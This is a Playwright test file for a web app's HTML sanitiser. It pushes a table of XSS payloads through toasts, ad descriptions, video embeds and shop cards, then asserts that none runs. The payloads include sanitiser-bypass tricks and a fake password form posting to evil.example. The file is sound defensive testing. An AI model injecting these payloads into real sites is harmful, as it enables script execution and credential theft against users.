import type { Locator, Page } from '@playwright/test'
import { test, expect, failedLoad, waitStarted, type RunningService } from './fixtures'
import { content, openInApp, pullToRefresh, store } from './support/app'

/**
 * Hostile markup from the service or from users, pushed through every place
 * that shows such markup. A payload that ran would set `window.__resilRan`;
 * it must stay unset, nothing that can run or lead away may remain in the
 * inserted markup, and the plain formatting and the allowed video players
 * still show.
 */

const FLAG = '__resilRan'
const run = (tag: string) => `window.${FLAG}='${tag}'`

/** [name, markup]; each markup would set the flag if it ran, most of them without any tap. */
const HOSTILE: Array<[string, string]> = [
  ['a script tag', `<script>${run('script')}</script>`],
  ['a broken picture with onerror', `<img src="/up/none.png" onerror="${run('img')}">`],
  ['an unquoted, unclosed handler', `<img src=/up/none.png onerror=${run('unquoted')} <b>жирный`],
  ['a details element that opens by itself', `<details open ontoggle="${run('details')}"><summary>Подробнее</summary>текст</details>`],
  ['an autofocus field', `<input autofocus onfocus="${run('focus')}" value="поле">`],
  ['a javascript: link', `<a href="javascript:${run('link')}">Подробнее</a>`],
  ['a javascript: link hidden by a tab and entities', `<a href="jav&#x09;ascript&colon;${run('entity')}">ссылка</a>`],
  ['a data: link', `<a href="data:text/html,&lt;script&gt;opener.${FLAG}='data'&lt;/script&gt;" target="_blank">открыть</a>`],
  ['a link with a click handler', `<a href="/goods" onclick="${run('click')};return false">в раздел</a>`],
  ['an SVG that loads', `<svg onload="${run('svg')}" width="10" height="10"><circle r="4"/></svg>`],
  ['a script inside SVG', `<svg><script>${run('svg script')}</script></svg>`],
  ['an SVG link to javascript:', `<svg width="60" height="20"><a xlink:href="javascript:${run('svg link')}" href="javascript:${run('svg link')}"><text x="0" y="15">жми</text></a></svg>`],
  ['an SVG animation that sets a link', `<svg width="60" height="20"><a><animate attributeName="href" values="javascript:${run('animate')}"/><text x="0" y="15">жми</text></a></svg>`],
  ['MathML that turns into markup', `<math><mtext><table><mglyph><style><img src=/up/none.png onerror="${run('mathml')}">`],
  ['a noscript title that closes early', `<noscript><p title="</noscript><img src=/up/none.png onerror=${run('noscript')}>"></p></noscript>`],
  ['a frame of its own document', `<iframe srcdoc="<script>parent.${FLAG}='srcdoc'</script>"></iframe>`],
  ['a frame from a host that is not allowed', '<iframe src="https://evil.example/embed/1" id="evil-frame"></iframe>'],
  ['a frame with a javascript: source', `<iframe src="javascript:parent.${FLAG}='frame src'"></iframe>`],
  ['an object and an embed', `<object data="javascript:${run('object')}"></object><embed src="javascript:${run('embed')}">`],
  ['a form that posts to javascript:', `<form action="javascript:${run('form')}"><button id="hostile-submit">Отправить</button></form>`],
  ['a style sheet that hides the app', '<style>#ruvo-main, body { display: none !important }</style>'],
  ['a link that covers the whole screen', '<a href="https://evil.example/login" style="position:fixed;inset:0;z-index:99999;background:#fff">Войдите снова</a>'],
  ['a form that asks for the password', '<form action="https://evil.example/steal"><input type="password" name="p" placeholder="Пароль"><button>Войти</button></form>'],
  ['a style that reaches out', `<style>@import url("javascript:${run('style')}");</style><p style="background:url('javascript:${run('inline style')}')">фон</p>`],
  ['a meta refresh', `<meta http-equiv="refresh" content="0;url=javascript:${run('meta')}">`],
  ['nested broken script tags', `<<script>script>${run('nested')}<</script>/script><scr<script>ipt>${run('split')}</scr</script>ipt>`],
  ['a comment that ends inside an attribute', `<!--<img src="--><img src=/up/none.png onerror=${run('comment')}//">`],
]

const ALLOWED_PLAYER = 'https://rutube.ru/play/embed/d4e5f60718293a4b5c6d7e8f90a1b2c3'

interface Place {
  name: string
  /** Opens the screen once. */
  open(page: Page): Promise<void>
  /**
   * Puts the markup where it lands and shows it again; yields the region that shows it once it
   * holds this case (`n` tells it from the case before).
   */
  show(page: Page, service: RunningService, markup: string, n: number): Promise<Locator>
  /** Whether the plain formatting stays (places that keep only text or players say no). */
  keepsFormatting: boolean
  /** Whether an allowed video player is expected beside the payload. */
  player?: boolean
}

const AD_ID = 639
const AD_PATH = '/plants/plant_care/bouquets/goods/639'

async function started(page: Page): Promise<void> {
  await page.goto('/')
  await waitStarted(page)
}

/** Back on the screen (a tap in the case before may have left it), built anew with the new markup. */
async function reshow(page: Page, path: string): Promise<void> {
  if (new URL(page.url()).pathname !== path) await openInApp(page, path)
  await pullToRefresh(page)
}

/** Sound formatting, told apart per case. */
const kept = (n: number) => `<p><b>Кастрюля</b> почти <i>новая</i>, случай ${n}.</p>`
const player = (n: number) => `${ALLOWED_PLAYER}?case=${n}`

const PLACES: Place[] = [
  {
    name: 'a toast',
    keepsFormatting: true,
    open: started,
    async show(page, _service, markup, n) {
      await store(page, 'user', 'addNotification', { type: 'danger', text: kept(n) + markup })
      const region = page.locator('.ruvo-toast-text').first()
      await expect(region).toContainText(`случай ${n}`)
      return region
    },
  },
  {
    name: 'an ad description',
    keepsFormatting: true,
    async open(page) {
      await started(page)
      await openInApp(page, AD_PATH)
    },
    async show(page, service, markup, n) {
      service.db.goods.get(AD_ID)!.description = kept(n) + markup
      await reshow(page, AD_PATH)
      const region = content(page).locator('[data-test=description]')
      await expect(region).toContainText(`случай ${n}`)
      return region
    },
  },
  {
    name: 'a video embed',
    keepsFormatting: false,
    player: true,
    async open(page) {
      await started(page)
      await openInApp(page, AD_PATH)
    },
    async show(page, service, markup, n) {
      service.db.goods.get(AD_ID)!.videoFrame = markup + `<iframe src="${player(n)}" width="560" height="315" allowfullscreen></iframe>`
      await reshow(page, AD_PATH)
      const region = content(page).locator('[data-test=video]')
      await expect(region.locator('iframe')).toHaveAttribute('src', player(n))
      return region
    },
  },
  {
    name: 'a shop text on its card',
    keepsFormatting: false,
    open: started,
    async show(page, service, markup, n) {
      for (const shop of service.db.shops.values()) shop.description = `<p>Магазин у дома, случай ${n}.</p>` + markup
      await reshow(page, '/')
      const region = content(page).locator('.ruvoIndexLastShops .shopCardDescription').first()
      await expect(region).toContainText(`случай ${n}`)
      return region
    },
  },
]

/** Nothing in the region may run code or lead to a script address. */
async function inertMarkup(region: Locator): Promise<void> {
  const found = await region.evaluate((root) => {
    const bad: string[] = []
    for (const el of Array.from(root.querySelectorAll('*'))) {
      const tag = el.localName
      if (['script', 'object', 'embed', 'form', 'input', 'button', 'meta', 'style', 'base', 'link', 'animate', 'set', 'math'].includes(tag)) bad.push(tag)
      if (tag === 'iframe' && !/^https:\/\/rutube\.ru\//.test(el.getAttribute('src') ?? '')) bad.push('iframe ' + el.getAttribute('src'))
      for (const a of Array.from(el.attributes)) {
        if (/^on/i.test(a.name) || a.name === 'srcdoc' || a.name === 'style') bad.push(tag + '[' + a.name + ']')
        const value = a.value.replace(/[\s\p{Cc}]/gu, '')
        if (/(javascript|vbscript):/i.test(value) || /^data:/i.test(value)) bad.push(tag + '[' + a.name + '=' + a.value + ']')
      }
    }
    return bad
  })
  expect(found).toEqual([])
}

test.describe('hostile markup', () => {
  // Several cases hold a picture that is not there; its onerror must never run.
  test.use({ expectedConsoleErrors: [failedLoad(/^\/up\/none\.png$/)] })

  test.beforeEach(async ({ context }) => {
    // Nothing leaves the machine: any other host answers with an empty page.
    await context.route(/^https?:\/\/(?!127\.0\.0\.1[:/])/, (route) => route.fulfill({ status: 200, contentType: 'text/html', body: '<!doctype html><title>player</title>' }))
  })

  // One screen per place; the table runs through it case by case.
  for (const place of PLACES) {
    test(`in ${place.name}, none runs and the sound part still shows`, async ({ page, service }) => {
      test.setTimeout(90_000)
      await place.open(page)
      for (const [i, [what, markup]] of HOSTILE.entries()) {
        await test.step(what, async () => {
          const region = await place.show(page, service, markup, i + 1)
          await expect(region).toBeVisible()
          if (place.keepsFormatting) await expect(region.locator('b', { hasText: 'Кастрюля' })).toHaveCount(1)
          if (place.player) await expect(region.locator('iframe')).toHaveCount(1)
          await inertMarkup(region)

          // Taps on whatever links and buttons are left, then a moment for late handlers.
          // (Links to other sites are plain links: they are not followed here.)
          for (const target of await region.locator('a:not([href^="http"]), button, summary, text').all()) {
            await target.click({ force: true, noWaitAfter: true, timeout: 1000 }).catch(() => undefined)
          }
          await page.waitForTimeout(150)
          expect(await page.evaluate((flag) => (window as unknown as Record<string, unknown>)[flag], FLAG)).toBeUndefined()
          await expect(page.locator('#ruvo-main')).toBeVisible()
        })
      }
    })
  }
})
